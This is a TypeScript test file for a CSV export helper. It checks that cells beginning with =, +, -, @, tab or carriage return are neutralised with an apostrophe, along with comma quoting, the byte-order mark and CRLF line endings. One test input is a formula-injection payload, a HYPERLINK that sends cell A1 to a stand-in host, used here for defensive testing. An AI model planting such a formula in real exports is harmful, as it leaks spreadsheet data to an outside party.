import assert from "node:assert/strict";
import { describe, it } from "node:test";
import { csvCell, csvFile } from "./csvWrite";

describe("CSV cells", () => {
  const cases: [string, Parameters<typeof csvCell>[0], string][] = [
    ["a plain text", "Rosa Díaz", "Rosa Díaz"],
    ["a formula", '=HYPERLINK("http://x.example/?"&A1,"click")', `"'=HYPERLINK(""http://x.example/?""&A1,""click"")"`],
    ["a text starting with plus", "+58 414", "'+58 414"],
    ["a text starting with minus", "-66.85", "'-66.85"],
    ["a text starting with at", "@SUM(A1)", "'@SUM(A1)"],
    ["a text starting with a tab", "\t=1", "'\t=1"],
    ["a text starting with a carriage return", "\r=1", `"'\r=1"`],
    ["a negative number the server wrote", -5, "-5"],
    ["an equals sign inside a text", "a=b", "a=b"],
    ["a comma", "Calle 3, casa 4", '"Calle 3, casa 4"'],
    ["nothing", null, ""],
  ];
  for (const [name, input, expected] of cases) {
    it(`writes ${name} as ${JSON.stringify(expected)}`, () => assert.equal(csvCell(input), expected));
  }

  it("starts the file with the byte-order mark and ends every line with CRLF", () => {
    assert.equal(
      csvFile([
        ["guia", "destinatario"],
        ["MV-1", "=1+1"],
      ]),
      "\uFEFFguia,destinatario\r\nMV-1,'=1+1\r\n",
    );
  });
});
